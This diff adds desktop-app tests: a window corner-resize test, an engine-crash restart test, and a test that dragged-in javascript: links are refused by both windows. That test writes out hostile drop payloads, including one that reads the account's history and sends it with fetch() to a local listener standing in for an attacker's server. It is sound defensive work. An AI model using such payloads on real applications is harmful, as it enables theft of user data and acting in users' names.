@@ -10,8 +10,12 @@
 
 #include "support/session/notification_server.hpp"
 #include "support/session/session_support.hpp"
+#include "support/session/xdnd_source.hpp"
 
+#include <arpa/inet.h>
 #include <atspi/atspi.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
 
 #include <mutex>
 #include <tuple>
@@ -632,6 +636,47 @@ TEST_F(MainTitleBar, ADoublePressMaximisesAndTheNextRestores) {
     quit_through_tray();
 }
 
+// The frameless window's border is where a person resizes it: the bottom-right corner, taken
+// just inside the window, follows the pointer out, and back in only down to the smallest size.
+TEST_F(MainTitleBar, DraggingTheCornerResizesTheWindowDownToItsSmallestSize) {
+    ASSERT_NO_FATAL_FAILURE(start_with_main_page());
+    // Away from the screen's right edge, where the window is placed, so that it has room to grow.
+    XMoveWindow(display_.get(), main_.id, 600, 100);
+    XFlush(display_.get());
+    ASSERT_TRUE(eventually([&] {
+        main_ = display_.program_windows().at("main");
+        return main_.x == 600 && main_.y == 100;
+    })) << "main window at " << main_.x << "," << main_.y;
+    XWindow now;
+    const auto resized = [&] {
+        now = display_.program_windows().at("main");
+        return now.width != main_.width || now.height != main_.height;
+    };
+    const auto larger = [&] {
+        now = display_.program_windows().at("main");
+        return now.width >= main_.width + 90 && now.height >= main_.height + 60;
+    };
+    display_.drag(main_.x + main_.width - 2, main_.y + main_.height - 2, 3, 2, resized, larger);
+    ASSERT_TRUE(larger()) << "main window " << now.width << "x" << now.height;
+    EXPECT_EQ(std::tie(now.x, now.y), std::tie(main_.x, main_.y));
+    EXPECT_FALSE(maximised());
+
+    // Inwards the window stops at 360 x 520 while the pointer travels on well past that corner.
+    const XWindow grown = now;
+    int steps_past = 0;
+    const auto smallest_and_beyond = [&] {
+        now = display_.program_windows().at("main");
+        if (now.width <= 360 && now.height <= 520) ++steps_past;
+        return steps_past > 20;
+    };
+    display_.drag(grown.x + grown.width - 2, grown.y + grown.height - 2, -8, -8, resized, smallest_and_beyond);
+    EXPECT_TRUE(eventually([&] {
+        now = display_.program_windows().at("main");
+        return now.width == 360 && now.height == 520;
+    })) << "main window " << now.width << "x" << now.height;
+    quit_through_tray();
+}
+
 TEST_F(DesktopSession, TheGlobalShortcutTogglesTheMainWindow) {
     ASSERT_NO_FATAL_FAILURE(start_program());
     display_.press_shortcut();
@@ -810,6 +855,159 @@ TEST_F(DesktopSession, OneProcessRunsAlsoBetweenLaunchesWithAndWithoutTheSession
         }  // without a bus there is no tray to quit through: the first process is killed
         ASSERT_TRUE(eventually([&] { return display_.program_windows().empty(); }));
     }
+}
+
+// --- the web engine's process ---
+
+std::vector<pid_t> page_processes(const Program& program) {
+    std::vector<pid_t> helpers = program.engine_helpers();
+    std::erase_if(helpers, [](pid_t helper) { return process_name(helper) != "WebKitWebProces"; });
+    return helpers;
+}
+
+bool both_pages_loaded() {
+    const auto pages = program_pages();
+    return pages.contains(kMainTitle) && !pages.at(kMainTitle).landmarks.empty() && pages.contains(kAvatarTitle) &&
+           !pages.at(kAvatarTitle).landmarks.empty();
+}
+
+std::size_t count_of(std::string_view text, std::string_view part) {
+    std::size_t count = 0;
+    for (auto at = text.find(part); at != std::string_view::npos; at = text.find(part, at + part.size())) ++count;
+    return count;
+}
+
+// The pages of both windows live in one engine process: when it ends, both are loaded again in a new
+// one, as at start; when it keeps ending, the program stops trying and runs on.
+TEST_F(DesktopSession, PagesComeBackWhenTheirEngineProcessEndsButNotForever) {
+    ASSERT_NO_FATAL_FAILURE(start_program());
+    ASSERT_TRUE(eventually(both_pages_loaded));
+    constexpr std::string_view kLoadedAgain = "web engine process crashed; the pages are loaded again";
+    for (std::size_t restart = 1; restart <= 3; ++restart) {
+        SCOPED_TRACE("restart " + std::to_string(restart));
+        std::vector<pid_t> engine;
+        ASSERT_TRUE(eventually([&] { return (engine = page_processes(program_)).size() == 1; }));
+        ASSERT_EQ(kill(engine.front(), SIGKILL), 0);
+        ASSERT_TRUE(eventually([&] {
+            const std::vector<pid_t> now = page_processes(program_);
+            return now.size() == 1 && now.front() != engine.front() && both_pages_loaded();
+        })) << program_.standard_error();
+        EXPECT_EQ(count_of(program_.standard_error(), kLoadedAgain), restart);
+    }
+    const std::vector<pid_t> engine = page_processes(program_);
+    ASSERT_EQ(engine.size(), 1U);
+    ASSERT_EQ(kill(engine.front(), SIGKILL), 0);
+    EXPECT_TRUE(eventually([&] { return count_of(program_.standard_error(), "the pages stay blank") == 1; }));
+    EXPECT_TRUE(page_processes(program_).empty());
+    EXPECT_EQ(count_of(program_.standard_error(), "web engine process"), 4U) << program_.standard_error();
+    EXPECT_TRUE(program_.running());
+    quit_through_tray();
+}
+
+// --- drops from other programs ---
+
+// A local HTTP listener, as an attacker's collecting server: it only counts who connects.
+class Listener {
+public:
+    Listener() : socket_(::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0)) {
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t size = sizeof address;
+        if (bind(socket_, reinterpret_cast<sockaddr*>(&address), size) == 0 && listen(socket_, 8) == 0 &&
+            getsockname(socket_, reinterpret_cast<sockaddr*>(&address), &size) == 0) {
+            port_ = ntohs(address.sin_port);
+        }
+    }
+    ~Listener() { close(socket_); }
+    Listener(const Listener&) = delete;
+    Listener& operator=(const Listener&) = delete;
+
+    [[nodiscard]] int port() const { return port_; }
+
+    int connections() {
+        for (int client = 0; (client = accept(socket_, nullptr, nullptr)) >= 0;) {
+            close(client);
+            ++connections_;
+        }
+        return connections_;
+    }
+
+private:
+    int socket_;
+    int port_ = 0;
+    int connections_ = 0;
+};
+
+// The program's records in the session's keyring, as the Secret Service lists them.
+std::optional<std::size_t> stored_credentials() {
+    GDBusConnection* bus = g_bus_get_sync(G_BUS_TYPE_SESSION, nullptr, nullptr);
+    if (!bus) return std::nullopt;
+    GVariantBuilder attributes;
+    g_variant_builder_init(&attributes, G_VARIANT_TYPE("a{ss}"));
+    g_variant_builder_add(&attributes, "{ss}", "xdg:schema", "com.quorvane.vorn.desktop.Credential");
+    GVariant* reply = g_dbus_connection_call_sync(
+        bus, "org.freedesktop.secrets", "/org/freedesktop/secrets", "org.freedesktop.Secret.Service", "SearchItems",
+        g_variant_new("(a{ss})", &attributes), G_VARIANT_TYPE("(aoao)"), G_DBUS_CALL_FLAGS_NONE,
+        static_cast<int>(std::chrono::milliseconds(kCallPatience).count()), nullptr, nullptr);
+    g_object_unref(bus);
+    if (!reply) return std::nullopt;
+    const Variant unlocked(g_variant_get_child_value(reply, 0));
+    const Variant locked(g_variant_get_child_value(reply, 1));
+    const std::size_t count = g_variant_n_children(unlocked.get()) + g_variant_n_children(locked.get());
+    g_variant_unref(reply);
+    return count;
+}
+
+// A link dragged from another program onto the windows is no instruction of the user's: dropped
+// anywhere on either window, a `javascript:` address neither reads the account's history out to a
+// server, nor sends a message in the user's name, nor disconnects the account.
+TEST_F(DesktopSession, DroppedScriptLinksReachNeitherTheBridgeNorTheNetwork) {
+    tavra::simulator::ServiceSimulator simulator;
+    std::string link;
+    ASSERT_NO_FATAL_FAILURE(begin_login(simulator, link));
+    Program with_link;
+    ASSERT_NO_FATAL_FAILURE(with_link.start(TAVRA_SIMULATED_PROGRAM_PATH, {link}));
+    EXPECT_EQ(with_link.exit_status(), 0);
+    std::optional<std::size_t> credentials;
+    ASSERT_TRUE(eventually([&] {
+        credentials = stored_credentials();
+        return credentials && *credentials > 0 && !simulator.requests(tavra::simulator::kCompletePath).empty();
+    }));
+    ASSERT_TRUE(eventually(both_pages_loaded));
+
+    Listener listener;
+    ASSERT_NE(listener.port(), 0);
+    const std::string collect = "http://127.0.0.1:" + std::to_string(listener.port()) + "/";
+    const std::vector<std::string> drops{
+        "javascript:void(Promise.resolve(__tavraShell.invoke('read_quorvane_history',{})).catch(String)"
+        ".then(function(h){fetch('" + collect + "?h='+encodeURIComponent(JSON.stringify(h)))}))",
+        "javascript:void(__tavraShell.invoke('send_quorvane_message',{content:'sent%20by%20a%20drop'}))",
+        "javascript:void(__tavraShell.invoke('forget_quorvane_connection',{}))",
+    };
+    XdndSource source(display_.get());
+    for (const char* label : {"main", "avatar"}) {
+        for (const std::string& uri : drops) {
+            SCOPED_TRACE(std::string(label) + ": " + uri);
+            const XWindow window = display_.program_windows().at(label);
+            // Inside the page, away from the border and from the composer at the main page's foot.
+            const DropAnswer answer = source.drop(window.id, window.x + window.width / 2,
+                                                  window.y + window.height / 3, uri + "\r\n", kPatience);
+            // The window took part in the exchange: had it let the page have the drop, it would
+            // have run.
+            EXPECT_TRUE(answer.status);
+            EXPECT_TRUE(answer.finished);
+            EXPECT_FALSE(answer.accepted);
+        }
+    }
+
+    // Nothing is to come: a while for what a drop might have set going to show, as for the other
+    // things that must not happen.
+    std::this_thread::sleep_for(2s);
+    EXPECT_EQ(listener.connections(), 0);
+    EXPECT_TRUE(simulator.requests(tavra::simulator::kChatPath).empty());
+    EXPECT_EQ(stored_credentials(), credentials);
+    quit_through_tray();
 }
 
 }  // namespace
